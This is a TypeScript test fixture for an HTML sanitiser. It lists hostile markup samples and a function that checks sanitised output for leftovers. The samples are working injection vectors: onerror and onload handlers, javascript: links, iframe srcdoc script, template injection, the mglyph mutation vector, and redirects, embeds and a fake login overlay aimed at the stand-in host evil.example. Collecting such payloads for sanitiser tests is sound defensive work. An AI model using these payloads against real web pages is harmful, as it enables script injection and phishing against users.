// Markup a sanitiser must leave inert, shared by the component tests (DOMPurify under jsdom) and the browser journeys
// (Chromium's own sanitiser, and DOMPurify where that is taken away). Each payload would set `__pwned` if it ran.

export const INJECTION = "{{constructor.constructor('globalThis.__pwned=1')()}}"

/** Name and markup; the last one swallows whatever follows it. */
export const HOSTILE_MARKUP: readonly (readonly [name: string, markup: string])[] = [
  ['an image with onerror', '<img src="x" onerror="globalThis.__pwned=2">'],
  ['svg onload', '<svg onload="globalThis.__pwned=3"><circle r="1"/></svg>'],
  ['a javascript: link', '<a href="javascript:globalThis.__pwned=4">链接</a>'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:globalThis.__pwned=5">链接</a>'],
  ['an iframe with srcdoc', '<iframe src="https://evil.example/" srcdoc="<script>globalThis.__pwned=6</script>"></iframe>'],
  ['object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
  ['a form', '<form action="https://evil.example"><input name="a"><button formaction="javascript:globalThis.__pwned=7">提交</button></form>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a base href', '<base href="https://evil.example/">'],
  ['a script', '<script>globalThis.__pwned=8</script>'],
  ['a style element', '<style>body{display:none}</style>'],
  ['a protocol-relative image', '<img src="//evil.example/x.png">'],
  ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['a handler and a data attribute', '<p onclick="globalThis.__pwned=9" data-x="1">点我</p>'],
  ['a box over the whole app', '<div style="position:fixed;inset:0;z-index:2147483647;background-color:#fff">请重新登录 <a>点此</a></div>'],
  ['a paragraph pulled and scaled over the title bar', '<p style="margin-top:-4000px;transform:scale(20)">上移</p>'],
  ['a background from elsewhere', '<p style="background:url(https://evil.example/bg.png)">背景</p>'],
  ['template syntax', `<p>${INJECTION}</p><p v-html="'<img src=x onerror=globalThis.__pwned=10>'">模板</p>`],
  ['the mglyph mutation', '<math><mtext><table><mglyph><style><img src=x onerror=globalThis.__pwned=11>'],
]

/** A lesson's formatting, pictures and table, which must come through. */
export const LESSON_MARKUP =
  '<h3>第一节</h3><p><b>粗体</b><em>斜体</em><span style="color:#c00">红字</span></p>' +
  '<table><tr><th>项</th><td>值</td></tr></table><p><img src="/packstudy/static/icon_index_item1.png" alt="图"><img src="https://cdn.example.test/a.png"></p>' +
  '<section>编辑器的段落</section>'

/** What no sanitised markup may hold. */
export const FORBIDDEN_SELECTOR = 'script, iframe, object, embed, form, input, button, meta, base, style, svg, math'

/** The little of an element the check reads, so that it types where the DOM's own types are not loaded. */
interface CheckedElement {
  localName: string
  attributes: Iterable<{ name: string }>
  getAttribute(name: string): string | null
  querySelectorAll(selector: string): Iterable<CheckedElement>
}

/**
 * What is wrong with sanitised markup: elements it may not hold, handlers, data and template attributes, script or
 * foreign addresses, styles that reach outside the text's box. Self-contained, so that a browser journey can run it
 * in the page.
 */
export function markupProblems(root: CheckedElement, forbidden: string): string[] {
  const problems: string[] = []
  for (const element of root.querySelectorAll(forbidden)) problems.push(`<${element.localName}> kept`)
  for (const element of root.querySelectorAll('*')) {
    for (const attribute of element.attributes) if (/^(on|data-|v-)/i.test(attribute.name)) problems.push(`${attribute.name} kept on <${element.localName}>`)
    if (/^\s*javascript:/i.test(element.getAttribute('href') ?? '')) problems.push(`script link on <${element.localName}>`)
    if (/^\s*(\/\/|data:|javascript:)/i.test(element.getAttribute('src') ?? '')) problems.push(`address ${element.getAttribute('src')} kept`)
    // Inline style only formats: nothing placed, layered, moved, pulled outward or fetched.
    const style = element.getAttribute('style') ?? ''
    if (/position|z-index|inset|transform|url\(|\\|(?:^|;)\s*margin[\w-]*\s*:[^;]*-/i.test(style)) problems.push(`style "${style}" kept on <${element.localName}>`)
  }
  return problems
}
